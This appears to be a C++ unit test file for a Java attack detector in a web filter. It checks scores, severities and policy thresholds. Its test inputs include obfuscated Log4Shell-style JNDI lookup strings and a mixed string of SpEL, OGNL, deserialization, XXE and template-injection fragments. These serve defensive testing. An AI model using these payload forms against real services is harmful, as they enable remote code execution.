/*
 * Sends payloads through the Java analyzer and checks the whole verdict: evidence, score,
 * severity, flags and the thresholds used. Most verdict and policy tests share one payload, a
 * plain JNDI lookup scoring 6.94, so that method risk and thresholds are the only things that
 * vary. Deduplication, the signal cap and the detail names are also called directly with small
 * hand-made inputs. The last tests pin table sizes and chosen entries, so an edit to a table or to
 * the weights behind 6.94 must be carried over here.
 */
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "analyzers/java/java_analyzer.h"
#include "analyzers/java/java_patterns.h"
#include "analyzers/java/java_tables.h"
#include "analyzers/java/java_test_util.h"

namespace quarn::analyzers {
namespace {

using testing::Find;
using testing::Signals;

JavaSemanticResult analyze(const std::string& payload, const std::string& method = "",
                           const JavaSemanticPolicy* policy = nullptr, const std::string& route = "") {
  return AnalyzeJavaSemantic(payload, method, route, "payload", policy);
}

// The payload comes back unchanged even when nothing is found, while Normalized stays empty. The
// thresholds are still filled in with the defaults, so this fits only calls made without a policy.
void expectEmptyVerdict(const JavaSemanticResult& r, const std::string& payload) {
  EXPECT_EQ(r.Payload, payload);
  EXPECT_TRUE(r.Normalized.empty());
  EXPECT_TRUE(r.Evidence.empty());
  EXPECT_EQ(r.Score, 0);
  EXPECT_EQ(r.Severity, "");
  EXPECT_FALSE(r.Block);
  EXPECT_FALSE(r.Soft);
  EXPECT_EQ(r.TopSignal, "");
  EXPECT_EQ(r.BlockThreshold, 3.0);
  EXPECT_EQ(r.SoftThreshold, 1.5);
}

TEST(JavaVerdictTest, EmptyAndUngatedTextsGiveEmptyVerdict) {
  // The last text puts its lookup at offset 70000, past the 65536 bytes examined, so it must count
  // as harmless filler.
  for (const std::string& p : std::vector<std::string>{"", "   \t\n ", "hello world", "price=12&qty=3",
                                                     std::string(70000, 'b') + "${jndi:ldap://x}"}) {
    // Cut to 40 characters, or a failure would print the 70000-byte text.
    SCOPED_TRACE(p.substr(0, 40));
    expectEmptyVerdict(analyze(p), p);
  }
}

TEST(JavaVerdictTest, GateTriesNormalisedText) {
  // %52 is "R", so the raw text lacks the word and only the decoded one passes the gate. One class
  // name scores below the soft threshold of 1.5: evidence is present, yet the severity is low.
  auto r = analyze("%52untime");
  EXPECT_EQ(r.Normalized, "Runtime");
  EXPECT_EQ(Signals(r.Evidence), (std::vector<std::string>{"java_class_runtime"}));
  EXPECT_EQ(r.Severity, "low");
  EXPECT_FALSE(r.Soft);
}

TEST(JavaVerdictTest, OnlyFirst64KiBExamined) {
  // The lookup and its space take 17 bytes, so Payload keeps all 70017 while Normalized stops at
  // the cap. The filler decodes to itself, which makes the exact size predictable.
  std::string p = "${jndi:ldap://x} " + std::string(70000, 'b');
  auto r = analyze(p);
  EXPECT_EQ(r.Payload.size(), p.size());
  EXPECT_EQ(r.Normalized.size(), kJavaMaxPayload);
  EXPECT_TRUE(r.Block);
}

TEST(JavaVerdictTest, JndiLookup) {
  auto r = analyze("${jndi:ldap://x}");
  EXPECT_EQ(Signals(r.Evidence), (std::vector<std::string>{"jndi_lookup", "jndi_bare_protocol", "jndi_protocol_ldap"}));
  // This is the base score of the policy tests below; a changed weight for any of the three
  // signals moves them too. It is critical because 6.94 is at least 1.5 times the block threshold,
  // 4.5.
  EXPECT_NEAR(r.Score, 6.94, 1e-9);
  EXPECT_EQ(r.Severity, "critical");
  EXPECT_TRUE(r.Block);
  EXPECT_TRUE(r.Soft);
  EXPECT_EQ(r.TopSignal, "jndi_lookup");
  EXPECT_EQ(r.Normalized, "${jndi:ldap://x}");
}

class JavaObfuscatedJndiTest : public ::testing::TestWithParam<std::string> {};

// Only a block and some top signal are asked for, since different spellings may be caught by
// different signals. The score and signals are printed to show how near a failing form came.
TEST_P(JavaObfuscatedJndiTest, Blocks) {
  auto r = analyze(GetParam());
  EXPECT_TRUE(r.Block) << GetParam() << " score " << r.Score << " " << ::testing::PrintToString(Signals(r.Evidence));
  EXPECT_FALSE(r.TopSignal.empty());
}

// The forms hide letters behind lower and upper lookups, behind defaults (an unset ${env:NaN:-j}
// yields j), or behind escapes. The doubly escaped one needs two rounds: %2524 becomes %24, then
// $.
INSTANTIATE_TEST_SUITE_P(Forms, JavaObfuscatedJndiTest,
                         ::testing::Values("${${lower:j}ndi:ldap://x}", "${${::-j}${::-n}${::-d}${::-i}:ldap://x/a}",
                                           "${j${::-n}di:ldap://x}", "${jndi:${lower:l}${lower:d}a${lower:p}://x}",
                                           "%24%7Bjndi%3Aldap%3A%2F%2Fx%7D", "%2524%257Bjndi%253Armi%253A%252F%252Fx%257D",
                                           "\\u0024\\u007bjndi:ldap://x}", "${jNdI:LdAp://x}",
                                           "${jndi:dns://x.example/a}", "${${env:NaN:-j}ndi${env:NaN:-:}ldap://x}",
                                           "X-Api-Version: ${jndi:rmi://127.0.0.1:1099/obj}",
                                           "${${upper:j}${upper:n}${upper:d}${upper:i}:ldap://x}"));

// A method risk of 0 reads as 1, as every other analyzer reads it: it never switches the analyzer off.
TEST(JavaVerdictTest, MethodRiskZeroReadsAsOne) {
  JavaSemanticPolicy p;
  p.MethodRisk = {{"GET", 0}};
  auto r = analyze("${jndi:ldap://x}", "get", &p);
  auto plain = analyze("${jndi:ldap://x}", "get");
  EXPECT_EQ(r.Score, plain.Score);
  // Without this, two scores of 0 would satisfy the equality above.
  EXPECT_GT(r.Score, 0);
  EXPECT_TRUE(r.Block);
  EXPECT_EQ(r.TopSignal, "jndi_lookup");
  EXPECT_EQ(r.Evidence.size(), 3u);
}

TEST(JavaPolicyTest, Resolution) {
  const double base = 6.94;
  struct Case {
    const char* name;
    JavaSemanticPolicy policy;
    // Tells a null policy from one that is passed but sets nothing; both must give the defaults.
    bool hasPolicy;
    std::string method, route;
    double score, block, soft;
  };
  // A given risk map replaces the default one whole: POST is missing here, so it falls back to 1
  // instead of 1.15.
  JavaSemanticPolicy riskPutOnly;
  riskPutOnly.MethodRisk = {{"PUT", 2}};
  JavaSemanticPolicy zeros;  // nothing set: defaults all through
  JavaSemanticPolicy method;
  method.MethodThreshold = {{"POST", {10, 8}}};
  JavaSemanticPolicy route;
  // POST has its own entry beside the route's, so "/api" shows the route winning and "/api/items"
  // shows the fall back to the method.
  route.MethodThreshold = {{"POST", {10, 8}}};
  route.RouteThreshold = {{"/api", {20, 30}}};
  JavaSemanticPolicy partial;  // entry fields of 0 or less are not set
  // Each field falls back alone: GET resolves to block 3 and soft 1.0, PUT to block 8 and soft
  // 1.5.
  partial.MethodThreshold = {{"GET", {0, 1.0}}, {"PUT", {8, -1}}};
  JavaSemanticPolicy given;
  given.BlockThreshold = 5;
  given.SoftThreshold = -1;
  Case cases[] = {
      {"default_post", {}, false, "post", "", base * 1.15, 3, 1.5},
      {"default_unknown_method", {}, false, "TRACE", "", base, 3, 1.5},
      {"default_no_method", {}, false, "", "", base, 3, 1.5},
      {"risk_map_replaced", riskPutOnly, true, "POST", "", base, 3, 1.5},
      {"risk_map_used", riskPutOnly, true, "put", "", base * 2, 3, 1.5},
      {"empty_policy_defaults", zeros, true, "DELETE", "", base * 1.05, 3, 1.5},
      {"method_threshold", method, true, "post", "", base * 1.15, 10, 8},
      {"route_exact", route, true, "POST", "/api", base * 1.15, 20, 30},
      {"route_no_prefix", route, true, "POST", "/api/items", base * 1.15, 10, 8},
      {"route_case_sensitive", route, true, "POST", "/API", base * 1.15, 10, 8},
      {"thresholds_taken_when_positive", given, true, "", "", base, 5, 1.5},
      {"entry_soft_only", partial, true, "GET", "", base, 3, 1.0},
      {"entry_block_only", partial, true, "PUT", "", base * 1.1, 8, 1.5},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    auto r = analyze("${jndi:ldap://x}", c.method, c.hasPolicy ? &c.policy : nullptr, c.route);
    EXPECT_NEAR(r.Score, c.score, 1e-9);
    // Thresholds are picked, not computed, so they compare exactly; the score is a product and
    // needs a tolerance.
    EXPECT_EQ(r.BlockThreshold, c.block);
    EXPECT_EQ(r.SoftThreshold, c.soft);
  }
}

TEST(JavaPolicyTest, SeverityAndFlags) {
  // Severity is critical from 1.5 times block, high from block, medium from soft, else low. In the
  // last row 6.94 is under the soft 9.0, yet Soft is set because a block implies it. The rows with
  // equal values need the computed score to be no less than 6.94, not merely close.
  struct Case {
    double block, soft;
    const char* severity;
    bool blockFlag, softFlag;
  } cases[] = {
      {4.0, 1.0, "critical", true, true},   // 6.94 >= 6.0
      {4.7, 1.0, "high", true, true},       // 6.94 < 7.05
      {6.94, 1.0, "high", true, true},      // equal to block
      {7.0, 6.94, "medium", false, true},   // equal to soft
      {9.0, 8.0, "low", false, false},
      {2.0, 9.0, "critical", true, true},   // soft above block is kept as given
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.block);
    JavaSemanticPolicy p;
    // GET has a default risk of 1, which leaves the score at 6.94.
    p.MethodThreshold = {{"GET", {c.block, c.soft}}};
    auto r = analyze("${jndi:ldap://x}", "GET", &p);
    EXPECT_EQ(r.Severity, c.severity);
    EXPECT_EQ(r.Block, c.blockFlag);
    EXPECT_EQ(r.Soft, c.softFlag);
  }
}

JavaSemanticEvidence ev(const std::string& signal, double c, double w, const std::string& ctx = "") {
  return JavaSemanticEvidence{signal, c, w, "token", ctx};
}

TEST(JavaDeduplicateTest, FirstPositionStrongestRecord) {
  // The 0.9 record takes over the first slot of "a", ahead of "b"; the later equal one does not
  // replace it.
  auto out = javaDeduplicateEvidence(
      {ev("a", 0.5, 1, "first"), ev("b", 1, 1), ev("a", 0.9, 1, "stronger"), ev("a", 0.9, 1, "tie"), ev("c", 1, 1)});
  EXPECT_EQ(Signals(out), (std::vector<std::string>{"a", "b", "c"}));
  EXPECT_EQ(out[0].Context, "stronger");
  EXPECT_TRUE(javaDeduplicateEvidence({}).empty());
}

TEST(JavaCapTest, TwentyEightKeepOrderTwentyNineSortAndCut) {
  std::vector<JavaSemanticEvidence> list;
  // Strength rises with the index, so any sorting at 28 entries would reverse the list and show.
  for (int i = 0; i < 28; ++i) list.push_back(ev("s" + std::to_string(i), 0.5, 0.1 * (i + 1)));
  auto kept = list;
  javaCapSignals(kept);
  EXPECT_EQ(Signals(kept), Signals(list));

  // Added last and weakest, it must be the one dropped: s0, at weight 0.1, then closes the sorted
  // list.
  list.push_back(ev("s28", 0.5, 0.05));  // weakest of all
  javaCapSignals(list);
  ASSERT_EQ(list.size(), kJavaMaxSignals);
  EXPECT_EQ(list.front().Signal, "s27");
  EXPECT_EQ(list.back().Signal, "s0");
  for (size_t i = 1; i < list.size(); ++i) EXPECT_GE(list[i - 1].Strength(), list[i].Strength());
}

TEST(JavaCapTest, KitchenSinkPayloadIsCapped) {
  // Must raise more than 28 distinct signals, since only an overfull list is sorted by strength,
  // as the checks below expect.
  std::string p =
      "${jndi:ldap://x} ${env:A}${env:B} T(java.lang.Runtime).getRuntime().exec('id') #{request} "
      "%{#_memberAccess} @java.lang.Runtime@getRuntime aced0005 rO0ABXNyABFqYXZhLnV0aWwuSGFzaE1hcA== "
      "Class.forName(\"x\").getMethod(\"y\").invoke(null) m.setAccessible(true) defineClass( theUnsafe "
      "new ScriptEngineManager() nashorn GroovyShell.evaluate( methodMissing bsh.Interpreter KotlinScript "
      "new XMLDecoder( <!ENTITY a SYSTEM \"file:///x\"> <!ENTITY b \"1\"> <!ENTITY c \"2\"> <xi:include href=x> "
      "<#assign a=1> #set($a=1) __${x}__ {{x.getClass()}} import java.io.File jdbc:h2:mem: agentmain "
      "CommonsCollections5 <sorted-set> !!java.net.URL x";
  auto r = analyze(p);
  ASSERT_EQ(r.Evidence.size(), kJavaMaxSignals);
  for (size_t i = 1; i < r.Evidence.size(); ++i) EXPECT_GE(r.Evidence[i - 1].Strength(), r.Evidence[i].Strength());
  EXPECT_EQ(r.TopSignal, r.Evidence.front().Signal);
  EXPECT_TRUE(r.Block);
}

// The class, method, fqcn and chain prefixes shrink to "java_", once only, hence
// "java_java_lang_runtime". Other names pass unchanged.
TEST(JavaMatchDetailTest, Prefixes) {
  struct Case {
    const char* in;
    const char* want;
  } cases[] = {
      {"java_class_runtime", "java_runtime"},
      {"java_method_exec", "java_exec"},
      {"java_fqcn_java_lang_runtime", "java_java_lang_runtime"},
      {"java_chain_getruntime_exec", "java_getruntime_exec"},
      {"jndi_lookup", "jndi_lookup"},
      {"", ""},
  };
  for (const auto& c : cases) EXPECT_EQ(javaSignalToMatchDetail(c.in), c.want);
}

TEST(JavaDefaultPolicyTest, Values) {
  auto p = defaultJavaSemanticPolicy();
  EXPECT_EQ(p.BlockThreshold, 3.0);
  EXPECT_EQ(p.SoftThreshold, 1.5);
  EXPECT_EQ(p.MethodRisk, (std::map<std::string, double>{
                              {"GET", 1}, {"POST", 1.15}, {"PUT", 1.1}, {"PATCH", 1.1}, {"DELETE", 1.05}}));
  EXPECT_TRUE(p.MethodThreshold.empty());
  EXPECT_TRUE(p.RouteThreshold.empty());
}

// A row added, lost or merged as a duplicate key changes a count. The gate is pinned by the length
// of its pattern text.
TEST(JavaTablesTest, Counts) {
  EXPECT_EQ(javaClassWeights.size(), 68u);
  EXPECT_EQ(javaMethodWeights.size(), 38u);
  EXPECT_EQ(javaDangerousFQCNPrefixes.size(), 39u);
  EXPECT_EQ(javaMethodChainPairs.size(), 13u);
  EXPECT_EQ(javaJNDIProtocols.size(), 8u);
  EXPECT_EQ(javaSerialPayloadFragments.size(), 16u);
  EXPECT_EQ(javaEscapedWords.size(), 8u);
  EXPECT_EQ(javaCharArrayWords.size(), 8u);
  EXPECT_EQ(javaConcatWords.size(), 8u);
  EXPECT_EQ(javaBase64Words.size(), 7u);
  EXPECT_EQ(javaHexWords.size(), 3u);
  EXPECT_EQ(kJavaPhasePatternCount, 58);
  EXPECT_EQ(kJavaDecoderPatternCount, 8);
  EXPECT_EQ(kJavaGate->pattern().size(), 1370u);
  EXPECT_TRUE(CheckStartupPatterns().has_value());
}

// Keys are lower case, and a missing one makes at() throw, failing the test. The indexed checks
// also pin the order of the lists.
TEST(JavaTablesTest, Entries) {
  EXPECT_EQ(javaClassWeights.at("runtime"), 1.5);
  EXPECT_EQ(javaClassWeights.at("json"), 0.2);
  EXPECT_EQ(javaClassWeights.at("ldapcontext"), 1.0);
  EXPECT_EQ(javaMethodWeights.at("exec"), 1.5);
  EXPECT_EQ(javaMethodWeights.at("mkdir"), 0.3);
  EXPECT_EQ(javaDangerousFQCNPrefixes.front(), "java.lang.runtime");
  EXPECT_EQ(javaDangerousFQCNPrefixes.back(), "bsh.interpreter");
  EXPECT_EQ(javaMethodChainPairs[9].first, "getruntime");
  EXPECT_EQ(javaMethodChainPairs[9].second, "exec");
  EXPECT_EQ(javaSerialPayloadFragments[12], "templatesi");
}

}  // namespace
}  // namespace quarn::analyzers
